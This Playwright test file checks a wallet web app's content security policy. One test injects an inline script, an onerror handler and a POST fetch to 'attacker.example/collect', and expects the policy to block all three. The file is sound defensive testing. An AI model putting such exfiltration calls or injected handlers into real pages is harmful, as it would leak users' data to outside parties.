// The built app under its content security policy: injected script and foreign connections are
// refused, and a whole wallet creation (worker, wasm-free core, signed backend calls, icons) is not.
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { createFirstWallet } from './onboarding-steps';
import { useProductionBuild } from './production-preview';

const preview = useProductionBuild();

/** Every policy violation the page reports, as "directive blocked-uri". */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.effectiveDirective} ${event.blockedURI}`));
  });
  return () => page.evaluate(() => [...(window as unknown as { __violations: string[] }).__violations]);
}

test.describe('refused', () => {
  test.use({ allowedConsoleErrors: /Content Security Policy/ });

  test('inline script, inline handlers and a fetch to a foreign origin', async ({ page }) => {
    const violations = await watchViolations(page);
    const response = await page.goto(preview.url);
    expect(response?.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
    await expect(page.getByTestId('splash-page')).toBeVisible();

    const outcome = await page.evaluate(async () => {
      const w = window as unknown as Record<string, unknown>;
      const script = document.createElement('script');
      script.textContent = 'window.__inline = true;';
      document.body.append(script);
      const img = document.createElement('div');
      img.innerHTML = '<img src="/no-such-image.png" onerror="window.__handler = true">';
      document.body.append(img);
      let fetched = 'answered';
      try {
        await fetch('https://attacker.example/collect', { method: 'POST', body: 'x' });
      } catch (error) {
        fetched = (error as Error).name;
      }
      await new Promise((resolve) => setTimeout(resolve, 300));
      return { inline: w.__inline ?? false, handler: w.__handler ?? false, fetched };
    });
    expect(outcome).toEqual({ inline: false, handler: false, fetched: 'TypeError' });
    // Refused by the policy, not by a missing network.
    expect(await violations()).toEqual(
      expect.arrayContaining(['script-src-elem inline', 'script-src-attr inline', 'connect-src https://attacker.example/collect']),
    );
  });
});

test.describe('the built app', () => {
  test('a wallet created on the built app meets no refusal', async ({ page, shot }) => {
    test.setTimeout(90_000);
    const violations = await watchViolations(page);
    await createFirstWallet(page, preview.url);
    // The signed overview, the chain list and their icons come from the backend.
    await page.getByTestId('app-tab-3').click();
    await page.getByTestId('portfolio-action-send').click();
    await expect(page.getByTestId('send-asset-select-page')).toBeVisible();
    await expect(page.getByTestId('send-asset-ETH-ETH')).toBeVisible({ timeout: 30_000 });
    await page.waitForLoadState('networkidle');
    expect(await page.locator('img').evaluateAll((images) => images.filter((img) => !(img as HTMLImageElement).complete || (img as HTMLImageElement).naturalWidth === 0).length)).toBe(0);
    await shot('production-csp-send-assets');
    expect(await violations()).toEqual([]);
  });
});
